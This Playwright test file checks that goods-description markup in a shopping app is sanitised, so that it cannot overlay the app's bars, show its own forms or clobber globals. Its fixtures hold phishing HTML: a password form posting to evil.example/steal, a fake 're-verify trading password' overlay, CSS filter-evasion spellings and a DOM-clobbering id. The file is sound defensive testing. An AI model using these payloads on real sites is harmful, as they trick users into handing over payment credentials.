import type { Page } from '@playwright/test';
import { expect, hashOf, openSignedIn, test } from './support';

// Goods descriptions come from the server as markup. Whatever they hold, they stay text to read: they cannot
// pin a block over the app's bars, ask for a password in a form of their own, or make the client believe it
// runs inside the app. Checked in the engine that renders them, spellings a unit test cannot parse included.
const DESCRIPTION = [
  '<p data-testid="kept" style="text-align: center">温和保湿，不含酒精</p>',
  '<a id="orvRuntime" href="https://evil.example/">官方活动</a>',
  '<form action="https://evil.example/steal"><input type="password" placeholder="请输入交易密码"><button>确定</button></form>',
  '<div data-testid="pinned" style="position: fixed; z-index: 99999; left: 0; right: 0; bottom: 0; height: 140px">领取奖励</div>',
  '<div data-testid="pinned" style="POSITION: FIXED; z-index: 99999">大写</div>',
  '<div data-testid="pinned" style="position: f\\69xed; z-index: 99999">转义</div>',
  '<div data-testid="pinned" style="position: -webkit-sticky; top: 0">粘住</div>',
  '<div data-testid="pinned" style="position: relative; left: 4px">挪开</div>',
].join('');

const OUTSIDE = 'https://evil.example/verify';

// The fake sign-in notice that covered the whole screen, and the spellings that tried to keep it there.
const OVERLAY = [
  // what the sanitiser keeps can still move a block: the widget's box clips it
  '<div data-testid="shifted" style="transform: translateY(-600px); height: 600px; background: #fff">请重新验证交易密码</div>',
  ...[
    'position: absolute; z-index: 99999; top: 0; left: 0; width: 100vw; height: 100vh',
    'POSITION: ABSOLUTE; Z-INDEX: 99999; top: 0; left: 0',
    'posit\\69on: absolute; z\\-index: 99999; top: 0',
    'position: absolute !important; z-index: 99999 !important; top: 0',
    'position:/* */absolute; z-index/* */: 99999; top: 0',
  ].map(
    (css) =>
      `<div data-testid="overlay" style="${css}; background: #fff">` +
      `<h3>登录已失效</h3><p>为保障资金安全，请重新验证交易密码</p><a href="${OUTSIDE}">立即验证</a></div>`,
  ),
].join('');

async function describeGoodsAs(page: Page, content: string): Promise<void> {
  await page.route('**/api.goods/detail?**', async (route) => {
    const response = await route.fetch();
    const reply = (await response.json()) as { data: { detail: { content: string } } };
    reply.data.detail.content = content;
    await route.fulfill({ response, json: reply });
  });
}

/** Whether the topmost element at the middle of `selector`'s box belongs to it. */
async function isTopmost(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = document.querySelector(sel);
    if (target === null) return false;
    const box = target.getBoundingClientRect();
    return document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)?.closest(sel) === target;
  }, selector);
}

test('a goods description that poses as the app is shown as plain reading matter', async ({ page }) => {
  await describeGoodsAs(page, DESCRIPTION);
  await openSignedIn(page, '/index/goodsDetail?id=1');
  const content = page.locator('.goods__content');
  await expect(content.getByTestId('kept')).toHaveText('温和保湿，不含酒精');
  await expect(content.getByTestId('kept')).toHaveCSS('text-align', 'center');

  await expect(content.locator('form, input, button, select, textarea, option')).toHaveCount(0);
  await expect(page.getByPlaceholder('请输入交易密码')).toHaveCount(0);

  const pinned = content.getByTestId('pinned');
  await expect(pinned).toHaveCount(5);
  for (const block of await pinned.all()) {
    await expect(block).toHaveCSS('position', 'static');
    await expect(block).toHaveCSS('z-index', 'auto');
  }
  // the buy bar is still the topmost thing at its own place
  expect(await isTopmost(page, '[data-testid=buy-bar]')).toBe(true);

  // the link keeps its text but no longer names a global
  await expect(content.getByRole('link', { name: '官方活动' })).toHaveAttribute('id', 'user-content-orvRuntime');
  expect(await page.evaluate(() => 'orvRuntime' in window)).toBe(false);
  await expect(page.getByTestId('goods-share')).toHaveCount(0);
});

test('a fake sign-in notice in a description leaves the bars on top, and its link leaves only after a confirm', async ({ page, context }) => {
  await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }));
  await describeGoodsAs(page, OVERLAY);
  await openSignedIn(page, '/index/goodsDetail?id=1');
  const content = page.locator('.goods__content');
  const overlays = content.getByTestId('overlay');
  await expect(overlays).toHaveCount(5);
  for (const block of await overlays.all()) {
    await expect(block).toHaveCSS('position', 'static');
    await expect(block).toHaveCSS('z-index', 'auto');
  }

  // the header, its cart and the buy bar stay visible and take the taps at their places
  const header = page.locator('header.m-header');
  await expect(header).toBeVisible();
  await expect(page.getByTestId('buy-bar')).toBeVisible();
  for (const selector of ['header.m-header', '[data-testid=header-cart]', '[data-testid=buy-bar]']) {
    expect(await isTopmost(page, selector), selector).toBe(true);
  }
  await page.getByTestId('buy-bar').getByRole('button').first().tap({ trial: true });
  await header.getByRole('button', { name: '返回' }).tap({ trial: true });
  // the block moved up out of the text is clipped at the description's edge, not drawn over the name
  await expect(content.getByTestId('shifted')).toHaveCSS('transform', /matrix/);
  expect(await isTopmost(page, '[data-testid=goods-name]')).toBe(true);

  const appPage = page.url();
  const link = overlays.first().getByRole('link', { name: '立即验证' });
  const dialog = page.getByRole('dialog').filter({ hasText: '即将离开 Orvessa，是否继续？' });

  // refused: nothing opens, the app stays
  await link.tap();
  await expect(dialog).toBeVisible();
  await dialog.getByRole('button', { name: '取消' }).tap();
  await expect(dialog).toBeHidden();
  expect(page.url()).toBe(appPage);
  expect(context.pages()).toHaveLength(1);

  // confirmed: the outside address opens in a page of its own, and the app's page is the app still
  const opened = context.waitForEvent('page');
  await link.tap();
  await dialog.getByRole('button', { name: '确认' }).tap();
  const outside = await opened;
  await outside.waitForURL(OUTSIDE);
  expect(await outside.evaluate(() => window.opener)).toBeNull();
  expect(page.url()).toBe(appPage);
  await expect(content.getByTestId('overlay').first()).toBeVisible();

  await page.getByTestId('header-cart').tap();
  await expect.poll(() => hashOf(page)).toBe('#/cart');
});
